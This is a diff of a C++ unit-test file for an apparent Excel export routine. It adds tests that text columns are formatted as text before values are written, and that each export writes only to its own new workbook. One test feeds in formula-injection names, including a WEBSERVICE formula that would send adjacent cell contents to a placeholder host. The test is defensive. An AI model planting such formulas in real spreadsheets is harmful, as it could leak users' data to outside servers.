@@ -11,6 +11,7 @@
 
 #include <gtest/gtest.h>
 
+#include <algorithm>
 #include <map>
 #include <string>
 #include <variant>
@@ -27,6 +28,8 @@ using Value = std::variant<std::u16string, std::int32_t, Currency>;
 struct Sheet {
     std::vector<std::string> calls;
     std::map<std::pair<int, int>, Value> cells;  // (column, row), both from 1
+    std::map<std::pair<int, int>, std::u16string> formats;        // NumberFormat; none: general
+    std::map<std::pair<int, int>, std::u16string> formatAtWrite;  // a cell's format when its value came
     std::map<int, std::int32_t> widths;
     std::u16string fontName;
     std::string fontRange;
@@ -79,6 +82,13 @@ struct FakeRange : platform::ExcelRange {
         for (int c = first.first; c <= last.first; ++c)
             sheet->widths[c] = width;
     }
+    void setNumberFormat(std::u16string_view format) override
+    {
+        sheet->calls.push_back("NumberFormat " + narrow(format));
+        for (int c = first.first; c <= last.first; ++c)
+            for (int r = first.second; r <= last.second; ++r)
+                sheet->formats[{c, r}] = format;
+    }
     template <typename T, typename Store>
     void store(const platform::ValueArray<T> &values, const char *kind, Store convert)
     {
@@ -89,8 +99,12 @@ struct FakeRange : platform::ExcelRange {
         ASSERT_EQ(values.cols, cols) << name;
         ASSERT_EQ(values.items.size(), std::size_t(rows * cols));
         for (int r = 0; r < rows; ++r)
-            for (int c = 0; c < cols; ++c)
-                sheet->cells[{first.first + c, first.second + r}] = convert(values.at(r, c));
+            for (int c = 0; c < cols; ++c) {
+                const std::pair<int, int> cell{first.first + c, first.second + r};
+                sheet->cells[cell] = convert(values.at(r, c));
+                const auto format = sheet->formats.find(cell);
+                sheet->formatAtWrite[cell] = format == sheet->formats.end() ? u"" : format->second;
+            }
     }
     void setValue(const platform::TextArray &v) override
     {
@@ -132,9 +146,11 @@ struct FakeWorkbook : platform::ExcelWorkbook {
     }
 };
 
+// Application-level calls go to `sheet`. Each Add opens the next of `newBooks`; with none left,
+// `sheet` itself.
 struct FakeApplication : platform::ExcelApplication {
     Sheet *sheet;
-    bool added = false;
+    std::vector<Sheet *> newBooks;
     explicit FakeApplication(Sheet *s) : sheet(s) {}
     void setVisible(bool visible) override { sheet->calls.push_back(visible ? "Visible" : "Hidden"); }
     std::shared_ptr<platform::ExcelWorkbooks> Workbooks() override
@@ -144,19 +160,17 @@ struct FakeApplication : platform::ExcelApplication {
             std::shared_ptr<platform::ExcelWorkbook> Add() override
             {
                 app->sheet->calls.push_back("Workbooks.Add");
-                app->added = true;
-                return std::make_shared<FakeWorkbook>(app->sheet);
+                Sheet *book = app->sheet;
+                if (!app->newBooks.empty()) {
+                    book = app->newBooks.front();
+                    app->newBooks.erase(app->newBooks.begin());
+                }
+                return std::make_shared<FakeWorkbook>(book);
             }
         };
         auto books = std::make_shared<Books>();
         books->app = this;
         return books;
-    }
-    std::shared_ptr<platform::ExcelWorkbook> ActiveWorkbook() override
-    {
-        if (!added)
-            throw platform::ExcelError("no workbook");
-        return std::make_shared<FakeWorkbook>(sheet);
     }
     void Disconnect() override
     {
@@ -317,9 +331,9 @@ TEST(ExcelCnv, CallsGrowWithColumnsOnlyAndFollowTheFixedOrder)
             "Range B1:B" + last, "ColumnWidth 6",
             "Range C1:C" + last, "ColumnWidth 6",
             "Range A1:C1", "Value text 1x3",
-            "Range A2:A" + last, "Value text " + std::to_string(rows - 1) + "x1",
-            "Range B2:B" + last, "Value text " + std::to_string(rows - 1) + "x1",
-            "Range C2:C" + last, "Value text " + std::to_string(rows - 1) + "x1",
+            "Range A2:A" + last, "NumberFormat @", "Value text " + std::to_string(rows - 1) + "x1",
+            "Range B2:B" + last, "NumberFormat @", "Value text " + std::to_string(rows - 1) + "x1",
+            "Range C2:C" + last, "NumberFormat @", "Value text " + std::to_string(rows - 1) + "x1",
             "Disconnect"};
         EXPECT_EQ(sheet.calls, expected) << rows << " rows";
         EXPECT_EQ(sheet.fontName, u"ＭＳ ゴシック");
@@ -437,6 +451,62 @@ TEST(ExcelCnv, UnknownTypeCodesGiveQuestionMarksUnderTheRealHeader)
     }
 }
 
+// Names that the spreadsheet would read as a number, a date, a boolean or a formula (which could
+// send the paths beside it to a server) go into cells formatted as text before their values, in
+// every band of rows the command line writes; number columns and the header keep the general format.
+TEST(ExcelCnv, TextColumnsAreFormattedAsTextBeforeTheirValues)
+{
+    const QString names[] = {u"0012"_s, u"1-3"_s, u"TRUE"_s, u"=WEBSERVICE(\"http://x/\"&B2)"_s,
+                             u"+1"_s,   u"-1"_s,  u"@SUM(1)"_s, u"=HYPERLINK(\"http://x\")"_s};
+    const int rows = int(std::size(names)) + 1;
+    TStringGrid grid(5, rows);
+    for (int c = 1; c < 5; ++c)
+        grid.setCell(c, 0, u"Tree %1"_s.arg(c));
+    for (int r = 1; r < rows; ++r) {
+        grid.setCell(1, r, names[r - 1]);
+        grid.setCell(2, r, QString::number(r));
+        grid.setCell(3, r, QString::number(r));
+        grid.setCell(4, r, names[r - 1]);
+    }
+    TColTypes types = allText();
+    types[2] = u'I';
+    types[3] = u'F';
+    types[4] = u'X';
+
+    const struct {
+        const char *what;
+        std::vector<std::pair<int, int>> bands;  // grid rows, first and last
+    } cases[] = {{"one write", {{1, rows - 1}}}, {"bands", {{1, 3}, {4, 4}, {5, rows - 1}}}};
+    for (const auto &c : cases) {
+        SCOPED_TRACE(c.what);
+        Sheet sheet;
+        FakeWorksheet target(&sheet);
+        WriteSheetFrame(grid, target, rows);
+        for (const auto &[firstRow, lastRow] : c.bands)
+            WriteSheetRows(grid, types, target, firstRow, lastRow);
+
+        for (int col = 1; col <= 4; ++col) {
+            const bool text = col == 1 || col == 4;
+            EXPECT_EQ(sheet.formatAtWrite.at({col, 1}), u"") << "header of column " << col;
+            for (int row = 2; row <= rows; ++row)
+                EXPECT_EQ(sheet.formatAtWrite.at({col, row}), text ? u"@" : u"") << col << ',' << row;
+        }
+        EXPECT_EQ(text(sheet, 1, 5), u"=WEBSERVICE(\"http://x/\"&B2)");
+        EXPECT_EQ(text(sheet, 4, 2), u"????");
+        // Each band formats exactly the range it writes, right before writing it.
+        std::vector<std::string> textWrites;
+        for (std::size_t i = 0; i + 2 < sheet.calls.size(); ++i)
+            if (sheet.calls[i + 1] == "NumberFormat @")
+                textWrites.push_back(sheet.calls[i] + " / " + sheet.calls[i + 2].substr(0, 10));
+        std::vector<std::string> expected;
+        for (const auto &[firstRow, lastRow] : c.bands)
+            for (const char *col : {"A", "D"})
+                expected.push_back("Range " + std::string(col) + std::to_string(firstRow + 1) + ':' + col
+                                   + std::to_string(lastRow + 1) + " / Value text");
+        EXPECT_EQ(textWrites, expected);
+    }
+}
+
 TEST(ExcelCnv, ThreeHundredColumnsStopAtIV)
 {
     TStringGrid grid(301, 3);
@@ -453,7 +523,7 @@ TEST(ExcelCnv, ThreeHundredColumnsStopAtIV)
     EXPECT_EQ(text(sheet, 256, 2), u"????");
     EXPECT_EQ(text(sheet, 255, 2), u"v255");
     EXPECT_EQ(sheet.cells.count({257, 1}), 0u);
-    EXPECT_EQ(sheet.calls.size(), 2u + 3u + 2u + 4u * 256u + 1u);
+    EXPECT_EQ(sheet.calls.size(), 2u + 3u + 2u + 5u * 256u + 1u);
 }
 
 TEST(ExcelCnv, OneEmptyDataRow)
@@ -468,6 +538,28 @@ TEST(ExcelCnv, OneEmptyDataRow)
     for (int c = 1; c <= 3; ++c)
         EXPECT_EQ(text(sheet, c, 2), u"") << c;
     EXPECT_EQ(text(sheet, 2, 1), u"Tree 10");
+}
+
+// Excel already holds the user's own workbook, which the user may bring to the front while an
+// export runs: each press fills the workbook it added, once, and nothing else.
+TEST(ExcelCnv, EachExportFillsTheWorkbookItAdded)
+{
+    Sheet own, first, second;
+    own.cells[{1, 1}] = Value(std::u16string(u"the user's"));
+    const auto app = std::make_shared<FakeApplication>(&own);
+    app->newBooks = {&first, &second};
+    const auto factory = [&] { return app; };
+    ASSERT_TRUE(ExportGridToExcel(gridOf({{u" No."_s, u"Tree 1"_s}, {u"1"_s, u"one"_s}}), allText(), factory));
+    ASSERT_TRUE(ExportGridToExcel(gridOf({{u" No."_s, u"Tree 1"_s}, {u"1"_s, u"two"_s}}), allText(), factory));
+
+    EXPECT_EQ(own.cells, (std::map<std::pair<int, int>, Value>{{{1, 1}, Value(std::u16string(u"the user's"))}}));
+    EXPECT_EQ(text(first, 1, 2), u"one");
+    EXPECT_EQ(text(second, 1, 2), u"two");
+    for (const Sheet *book : {&first, &second}) {
+        EXPECT_EQ(book->cells.size(), 2u);
+        EXPECT_EQ(book->fontName, u"ＭＳ ゴシック");
+    }
+    EXPECT_EQ(std::count(own.calls.begin(), own.calls.end(), "Workbooks.Add"), 2);
 }
 
 TEST(ExcelCnv, FailuresAreReportedAndTheApplicationLetGo)
